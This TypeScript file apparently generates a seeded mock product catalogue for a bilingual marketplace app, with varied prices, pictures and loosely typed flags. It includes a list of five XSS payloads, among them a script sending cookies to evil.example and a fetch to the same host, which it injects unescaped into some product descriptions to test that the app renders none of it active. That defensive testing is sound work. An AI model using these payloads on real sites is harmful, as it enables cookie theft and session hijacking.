import type { ProductRecord } from '../marketplace/catalogue/product-repository';
import { CATEGORIES, CURRENCIES, ORIGINS, QUALIFIERS, SUPPLIERS, TERMS, UNITS, type Category, type Good } from './catalogue-vocabulary';
import { hueColour, type PatternKind, type PictureDesign } from './picture-painter';
import { PICTURES_ROUTE } from '../marketplace/marketplace-seed';
import { seededRandom } from './random';

export interface PlannedPicture {
  /** Path under the pictures folder. */
  readonly path: string;
  readonly design: PictureDesign;
  /** A picture without smaller copies (named i.jpg). */
  readonly single: boolean;
}

/**
 * `pictures[n]` describes the file behind `product.images[n]`; the two lists have the same length
 * and order.
 */
export interface GeneratedProduct {
  readonly product: ProductRecord;
  readonly pictures: readonly PlannedPicture[];
}

export const FIRST_PRODUCT_ID = 1001;

/**
 * One entry per good, in category order. `generateProduct` walks this list by index and starts
 * over at its end.
 */
const GOODS: ReadonlyArray<{ category: Category; good: Good }> = CATEGORIES.flatMap((category) => category.goods.map((good) => ({ category, good })));
const PATTERNS: readonly PatternKind[] = ['disc', 'stripes', 'checks', 'rings'];

/** Markup a careless supplier (or an attacker) may paste into a description; the app must show none of it active. */
const HOSTILE_MARKUP = [
  `<script>document.location='https://evil.example/steal?c='+document.cookie</script>`,
  `<img src="x" onerror="alert('xss')">`,
  `<p><a href="javascript:alert(document.domain)">Download the price list</a></p>`,
  `<iframe src="https://evil.example/frame" width="1" height="1"></iframe>`,
  `<p onclick="fetch('https://evil.example/'+localStorage.length)" style="background:url(javascript:alert(1))">Click for free samples</p>`,
];

/** The product at a given place of the generated catalogue; the same index always gives the same product. */
export function generateProduct(index: number): GeneratedProduct {
  // Adding, removing or reordering a draw below changes every value drawn after it, and so the
  // seeded catalogue.
  const random = seededRandom(0x5eed0000 + index);
  // Relies on `random()` staying below 1 and on a non-empty list; otherwise the result would be
  // undefined.
  const pick = <T>(list: readonly T[]): T => list[Math.floor(random() * list.length)];
  const chance = (p: number) => random() < p;
  const id = FIRST_PRODUCT_ID + index;

  const { category, good } = GOODS[index % GOODS.length];
  // Moves one qualifier further on each pass over `GOODS`. Without that step, a goods count
  // divisible by the qualifier count would give a good the same name on every pass.
  const qualifier = QUALIFIERS[(Math.floor(index / GOODS.length) + index) % QUALIFIERS.length];
  const supplierIndex = Math.floor(random() * SUPPLIERS.length);
  const supplier = SUPPLIERS[supplierIndex];
  const originIndex = Math.floor(random() * ORIGINS.length);
  // `good.units` holds positions in `UNITS`, so the drawn value is itself the index used for the
  // unit's name and id.
  const unitIndex = good.units[Math.floor(random() * good.units.length)];
  // The first currency gets 60% of the products plus its share of the remaining draws. This line
  // uses one draw or two, depending on the first.
  const currencyIndex = chance(0.6) ? 0 : Math.floor(random() * CURRENCIES.length);
  const terms = pick(TERMS);
  const minimumOrder = 1 + Math.floor(random() * 40);
  const leadDays = 7 + Math.floor(random() * 50);

  const withOrigin = chance(0.9);
  const withCurrency = chance(0.94);
  const withUnit = chance(0.94);
  const withSupplier = chance(0.95);
  // A tenth of the products get no picture, the others one or two. The single-picture draw below
  // is skipped when there are none.
  const pictureCount = chance(0.1) ? 0 : 1 + Math.floor(random() * 2);
  const singlePicture = pictureCount > 0 && chance(0.05);

  // The low price stays in the lower 60% of the good's range and the high one is 1.1 to 1.6 times
  // that. For a range of 10 to 20 and two draws of 0.5: 10 + 10 * 0.5 * 0.6 = 13, then 13 * 1.35 =
  // 17.55. The high price may exceed the range's upper end.
  const low = good.price[0] + (good.price[1] - good.price[0]) * random() * 0.6;
  const high = low * (1.1 + random() * 0.5);
  const priceAsText = chance(0.5);
  // Both prices of a product share one form, text or number: 13 becomes "13.00" or 13.
  const price = (value: number) => (priceAsText ? value.toFixed(2) : Math.round(value * 100) / 100);

  const deal = chance(0.15);
  const originName = ORIGINS[originIndex];
  const unitName = UNITS[unitIndex];
  const name = `${qualifier.en} ${good.en}`;
  const nameFr = `${good.fr} ${qualifier.fr.toLowerCase()}`;
  // Indexes 4, 13, 22, 31 and 40 take the five snippets in turn, and 49 starts again with the
  // first. The snippet goes unescaped into both descriptions.
  const hostile = index % 9 === 4 ? HOSTILE_MARKUP[Math.floor(index / 9) % HOSTILE_MARKUP.length] : '';

  const description =
    `<p><strong>${name}</strong> from ${withOrigin ? originName : 'our partner producers'}: ${good.featureEn}.</p>` +
    `<ul><li>Minimum order: ${minimumOrder} &times; ${unitName}</li><li>Delivery: ${terms.en}</li><li>Lead time: ${leadDays} days</li></ul>` +
    hostile +
    `<p>Samples &amp; certificates of analysis on request.</p>`;
  const descriptionFr =
    `<p><strong>${nameFr}</strong> en provenance ${withOrigin ? `de ${originName}` : 'de nos producteurs partenaires'} : ${good.featureFr}.</p>` +
    `<ul><li>Commande minimale : ${minimumOrder} &times; ${unitName}</li><li>Livraison : ${terms.fr}</li><li>Délai : ${leadDays} jours</li></ul>` +
    hostile +
    `<p>Échantillons et certificats d&rsquo;analyse sur demande.</p>`;

  // Neighbouring products land 47 degrees apart, plus 90 per category id. The offsets added below
  // can pass 360: a hue of 350 gives an accent at 510.
  const hue = (index * 47 + category.id * 90) % 360;
  // Only the first picture can be the single one; a second picture beside it is still
  // `photo-2.png`, with its smaller copies. A count of 0 leaves `images` empty.
  const pictures: PlannedPicture[] = Array.from({ length: pictureCount }, (_, n) => ({
    path: singlePicture && n === 0 ? `products/${id}/i.jpg` : `products/${id}/photo-${n + 1}.png`,
    design: { base: hueColour(hue + n * 25, 0.42), accent: hueColour(hue + 160 + n * 25, 0.72), pattern: PATTERNS[(index + n) % PATTERNS.length] },
    single: singlePicture && n === 0,
  }));

  // Picture ids are the product id times 10 plus the position, so 1001 has 10010 and 10011. Flags
  // come as numbers, texts or booleans on purpose, so readers must accept every form; repeated
  // entries in a `pick` list only raise that form's share.
  const product: ProductRecord = {
    id,
    sku: `MK-${String(category.id).padStart(2, '0')}-${String(id).padStart(6, '0')}`,
    name,
    name_fr: nameFr,
    description,
    description_fr: descriptionFr,
    images: pictures.map((p, n) => ({ id: id * 10 + n, position: n, full_path: PICTURES_ROUTE + p.path })),
    min_price: price(low),
    max_price: price(high),
    category: { id: category.id, name: category.name },
    is_deal: deal ? pick([1, 1, 1, '1', true]) : pick([0, 0, '0', false]),
    is_price_visible: chance(0.7) ? pick([1, 1, '1', true]) : pick([0, '0', false]),
    is_instant_quote: chance(0.2) ? pick([1, '1']) : 0,
  };
  // An optional part that is not drawn leaves its key out altogether instead of holding undefined,
  // so `'currency' in product` tells the cases apart. Ids are list positions plus one.
  if (withCurrency) product.currency = { id: currencyIndex + 1, value: CURRENCIES[currencyIndex] };
  if (withUnit) product.unit = { id: unitIndex + 1, value: unitName };
  if (withOrigin) product.origin = { id: originIndex + 1, name: originName };
  if (withSupplier) {
    product.supplier = { id: supplierIndex + 1, name: supplier.name, profile: { is_verified: supplier.verified ? pick([1, '1', true]) : pick([0, '0']) } };
  }
  return { product, pictures };
}

/** `count` products in listing order, generated one at a time. */
export function* generateCatalogue(count: number): Generator<GeneratedProduct> {
  for (let index = 0; index < count; index++) yield generateProduct(index);
}
